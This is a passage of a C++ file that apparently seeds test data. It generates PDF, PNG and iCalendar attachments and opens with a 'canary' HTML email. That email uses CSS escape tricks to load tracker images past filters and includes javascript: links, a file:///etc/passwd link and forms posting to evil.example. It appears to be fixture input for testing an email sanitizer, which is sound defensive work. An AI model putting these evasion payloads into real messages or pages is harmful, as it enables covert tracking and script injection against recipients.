      {"Please review the attached form (canary escapes)",
       R"HTML(<style>.a{background:url(\68 ttps://tracker.example/esc1.png)}
.b{background-image:u\72 l(https://tracker.example/esc2.png)}
.c{background:url('\000068ttps://tracker.example/esc3.png')}
@import '\68ttps://evil.example/esc.css';</style>
<p>canary: escapes in style sheets and links with odd schemes.</p>
<div class="a">a</div><div class="b">b</div><div class="c">c</div>
<div style="background:url(&#x68;ttps://tracker.example/esc4.png)">entity in a style</div>
<div style="background:u\rl(https://tracker.example/esc5.png)">escaped function name</div>
<svg><image href="https://tracker.example/svg.png"/><a href="javascript:alert(1)"><text y="20">svg</text></a></svg>
<img src="x" srcset="  https://tracker.example/ss.png 2x">
<ul><li><a href="file:///etc/passwd">file</a></li><li><a href="about:blank">about</a></li>
<li><a href="blob:https://evil.example/x">blob</a></li><li><a href="ms-settings:">settings</a></li>
<li><a href="varlo://open">own scheme</a></li><li><a href="  https://good.example/ok">spaced good link</a></li>
<li><a href="mailto:someone@good.example?subject=x">mail</a></li></ul>
<form action="javascript:alert(1)"><button formaction="https://evil.example/">go</button></form>)HTML"},
  };
  return mails;
}

std::string MakePDF(const std::vector<std::string>& lines) {
  std::string content = "BT /F1 12 Tf 72 760 Td 16 TL\n";
  for (const std::string& line : lines) {
    std::string escaped;
    for (char c : line) {
      // Parentheses delimit a PDF string and the backslash escapes, so these three need a
      // backslash: a(b) becomes a\(b\). Bytes outside ASCII are replaced one by one, so an "é" in
      // UTF-8 shows as two question marks.
      if (c == '(' || c == ')' || c == '\\') escaped += '\\';
      escaped += (static_cast<unsigned char>(c) < 0x80) ? c : '?';
    }
    content += "(" + escaped + ") Tj T*\n";
  }
  content += "ET\n";
  // The position in this list is the object number: entry 0 is written as "1 0 obj". References
  // such as "4 0 R" rely on that, so a new object belongs at the end or the references must be
  // renumbered. The stream length counts the content alone, which is why the content has to be
  // complete before this point.
  std::vector<std::string> objects = {
      "<< /Type /Catalog /Pages 2 0 R >>",
      "<< /Type /Pages /Kids [3 0 R] /Count 1 >>",
      "<< /Type /Page /Parent 2 0 R /MediaBox [0 0 612 792] /Contents 4 0 R "
      "/Resources << /Font << /F1 5 0 R >> >> >>",
      "<< /Length " + std::to_string(content.size()) + " >>\nstream\n" + content + "endstream",
      "<< /Type /Font /Subtype /Type1 /BaseFont /Helvetica >>",
  };
  // The comment line with bytes above 127 tells transfer programs that the file is binary.
  std::string pdf = "%PDF-1.4\n%\xE2\xE3\xCF\xD3\n";
  std::vector<size_t> offsets;
  for (size_t i = 0; i < objects.size(); ++i) {
    // Taken before the object is appended, since the table needs the byte where "1 0 obj" begins.
    // The two header lines are 9 and 6 bytes long, so the first offset is 15. Inserting anything
    // earlier in the string afterwards would make the offsets wrong.
    offsets.push_back(pdf.size());
    pdf += std::to_string(i + 1) + " 0 obj\n" + objects[i] + "\nendobj\n";
  }
  size_t xref = pdf.size();
  // The table has one entry more than there are objects, because entry 0 is the head of the free
  // list. Five objects give "0 6" here and /Size 6 in the trailer.
  pdf += "xref\n0 " + std::to_string(objects.size() + 1) + "\n0000000000 65535 f \n";
  for (size_t off : offsets) {
    char buf[32];
    // Each entry must be exactly 20 bytes, as readers jump to it by multiplication. The space
    // before the line break is part of that count: the first entry is "0000000015 00000 n " plus
    // the line break.
    std::snprintf(buf, sizeof buf, "%010zu 00000 n \n", off);
    pdf += buf;
  }
  pdf += "trailer\n<< /Size " + std::to_string(objects.size() + 1) +
         " /Root 1 0 R >>\nstartxref\n" + std::to_string(xref) + "\n%%EOF\n";
  return pdf;
}

namespace {

// The CRC-32 that PNG requires, computed bytewise with a table built once on first use. The
// register starts with all bits set and is inverted at the end; leaving out either step gives
// values that readers reject. The text "123456789" gives 0xCBF43926.
uint32_t Crc32(std::string_view data) {
  static const auto table = [] {
    std::array<uint32_t, 256> t{};
    for (uint32_t n = 0; n < 256; ++n) {
      uint32_t c = n;
      for (int k = 0; k < 8; ++k) c = (c & 1) ? 0xEDB88320u ^ (c >> 1) : c >> 1;
      t[n] = c;
    }
    return t;
  }();
  uint32_t c = 0xFFFFFFFFu;
  for (unsigned char b : data) c = table[(c ^ b) & 0xFF] ^ (c >> 8);
  return c ^ 0xFFFFFFFFu;
}

// Most significant byte first, as PNG lengths and checksums and the zlib checksum need it: 258 is
// written as 00 00 01 02.
void PutBE32(std::string& out, uint32_t v) {
  for (int shift = 24; shift >= 0; shift -= 8) out += static_cast<char>((v >> shift) & 0xFF);
}

// The length covers the data only, while the checksum covers type and data together. The type must
// be four characters long. An empty IEND chunk thus starts with length 0 and still carries a
// checksum.
void Chunk(std::string& png, std::string_view type, std::string_view data) {
  PutBE32(png, static_cast<uint32_t>(data.size()));
  std::string body = std::string(type) + std::string(data);
  png += body;
  PutBE32(png, Crc32(body));
}

// A zlib stream of stored (uncompressed) deflate blocks: valid for every
// reader, and small enough at these sizes.
std::string StoredZlib(std::string_view raw) {
  std::string out = "\x78\x01";
  size_t pos = 0;
  // The body runs once even for empty input, because a deflate stream needs a final block. An
  // input of 70000 bytes gives two blocks, of 65535 and 4465 bytes; the limit comes from the
  // 16-bit length field.
  do {
    size_t n = std::min<size_t>(raw.size() - pos, 65535);
    bool last = pos + n == raw.size();
    // The lowest bit marks the last block and the next two bits, both zero, mean "stored". The
    // rest of the byte is padding, since a stored block's length starts on a byte boundary.
    out += static_cast<char>(last ? 1 : 0);
    // The length goes low byte first, followed by its complement in the same order. For n = 300
    // the four bytes are 2C 01 D3 FE.
    out += static_cast<char>(n & 0xFF);
    out += static_cast<char>(n >> 8);
    out += static_cast<char>(~n & 0xFF);
    out += static_cast<char>((~n >> 8) & 0xFF);
    out.append(raw.substr(pos, n));
    pos += n;
  } while (pos < raw.size());
  // Adler-32 over the uncompressed data, which ends a zlib stream. Reducing at every byte keeps
  // both sums below 65521, so they cannot overflow. The single byte 97 gives a = 98 and b = 98,
  // written as 00 62 00 62.
  uint32_t a = 1, b = 0;
  for (unsigned char c : raw) {
    a = (a + c) % 65521;
    b = (b + a) % 65521;
  }
  PutBE32(out, (b << 16) | a);
  return out;
}

}  // namespace

// Draws a checkerboard of 8-pixel squares whose colors depend on the seed, so attachments can be
// told apart. Width and height must be positive. Only the low byte of each color sum is used, so
// seeds that differ by 256 give the same picture.
std::string MakePNG(int width, int height, uint32_t seed) {
  std::string raw;
  raw.reserve(static_cast<size_t>(height) * (1 + 3 * width));
  for (int y = 0; y < height; ++y) {
    raw += '\0';  // no filter
    for (int x = 0; x < width; ++x) {
      // Pixel (0,0) gives 0 + 0 and (8,8) gives 1 + 1, both even, so they lie in gradient squares;
      // (8,0) gives 1 and lies in a plain one.
      bool check = ((x / 8) + (y / 8)) % 2 == 0;
      // In a gradient square red grows with x and green with y. For seed 1, the pixel x = 2, y = 1
      // gets red 37 + 10 = 47, green 91 + 3 = 94 and blue 200.
      raw += static_cast<char>(check ? (seed * 37 + x * 5) & 0xFF : 20);
      raw += static_cast<char>(check ? (seed * 91 + y * 3) & 0xFF : 90);
      raw += static_cast<char>(check ? 200 : (seed * 13) & 0xFF);
    }
  }
  std::string png = "\x89PNG\r\n\x1a\n";
  std::string ihdr;
  PutBE32(ihdr, static_cast<uint32_t>(width));
  PutBE32(ihdr, static_cast<uint32_t>(height));
  // The length 5 is needed because the literal contains zero bytes; without it the string would
  // end after the second byte and the header chunk would be too short.
  ihdr += std::string("\x08\x02\x00\x00\x00", 5);  // 8-bit RGB, no interlace
  Chunk(png, "IHDR", ihdr);
  Chunk(png, "IDAT", StoredZlib(raw));
  Chunk(png, "IEND", "");
  return png;
}

namespace {

// RFC 5545 text value escaping.
std::string EscapeText(std::string_view s) {
  std::string out;
  for (char c : s) {
    // Commas and semicolons separate values in iCalendar, and a raw line break would end the
    // property. "Room 4, north" becomes "Room 4\, north", and a line break becomes a backslash and
    // an n.
    if (c == '\\' || c == ';' || c == ',') {
      out += '\\';
      out += c;
    } else if (c == '\n') {
      out += "\\n";
    } else {
      out += c;
    }
  }
  return out;
}

// Folds a content line at 75 octets, never inside a UTF-8 sequence.
std::string FoldLine(std::string_view line) {
  std::string out;
  size_t width = 0;
  for (size_t i = 0; i < line.size(); ++i) {
    unsigned char c = static_cast<unsigned char>(line[i]);
    // UTF-8 continuation bytes have the top bits 10, so this is true for ASCII and for the first
    // byte of a longer character.
    bool starts_char = (c & 0xC0) != 0x80;
    // Width counts octets, not characters. A line of 100 ASCII characters is split into 74
    // characters and then a space with the other 26. Readers remove the line break together with
    // that one space, so the text comes back unchanged.
    if (starts_char && width >= 74) {
      out += "\r\n ";
      // The leading space counts towards the new line's width.
      width = 1;
    }
    out += line[i];
    ++width;
  }
  out += "\r\n";
  return out;
}

}  // namespace

// Assembles a meeting request with one event. The UID, times, rule, names and addresses go in as
// given, so the caller must supply them in iCalendar form, and names without double quotes because
// they are placed in quoted CN parameters. Free text passes through EscapeText first and is folded
// with its property name afterwards.
std::string InvitationICS(const Invitation& inv) {
  std::string out;
  auto line = [&](std::string_view l) { out += FoldLine(l); };
  line("BEGIN:VCALENDAR");
  line("PRODID:-//Northwind Traders//Team Calendar 4.2//EN");
  line("VERSION:2.0");
  line("CALSCALE:GREGORIAN");
  // REQUEST makes this an invitation to be answered; calendar programs treat a file without it as
  // a plain event.
  line("METHOD:REQUEST");
  line("BEGIN:VEVENT");
  line("UID:" + inv.UID);
  line("DTSTAMP:" + inv.Stamp);
  line("DTSTART:" + inv.Start);
  line("DTEND:" + inv.End);
  // An empty rule would not be valid, so a single event leaves the property out. The rule is not
  // escaped, because its semicolons separate its parts.
  if (!inv.RRule.empty()) line("RRULE:" + inv.RRule);
  line("SUMMARY:" + EscapeText(inv.Summary));
  line("LOCATION:" + EscapeText(inv.Location));
  line("DESCRIPTION:" + EscapeText(inv.Description));
  line("ORGANIZER;CN=\"" + inv.Organizer.Name + "\":mailto:" + inv.Organizer.Email);
  // Each attendee is entered as required, not yet answered and asked to reply. With an empty list
  // the event names only the organizer.
  for (const Person& p : inv.Attendees) {
    line("ATTENDEE;CN=\"" + p.Name +
         "\";CUTYPE=INDIVIDUAL;ROLE=REQ-PARTICIPANT;PARTSTAT=NEEDS-ACTION;RSVP=TRUE:mailto:" +
         p.Email);
  }
  line("SEQUENCE:0");
  line("STATUS:CONFIRMED");
  line("TRANSP:OPAQUE");
  line("BEGIN:VALARM");
  line("ACTION:DISPLAY");
  line("DESCRIPTION:Reminder");
  // A negative duration counts back from the start, so the reminder comes 15 minutes before it.
  line("TRIGGER:-PT15M");
  line("END:VALARM");
  line("END:VEVENT");
  line("END:VCALENDAR");
  return out;
}

}  // namespace varlo::seed
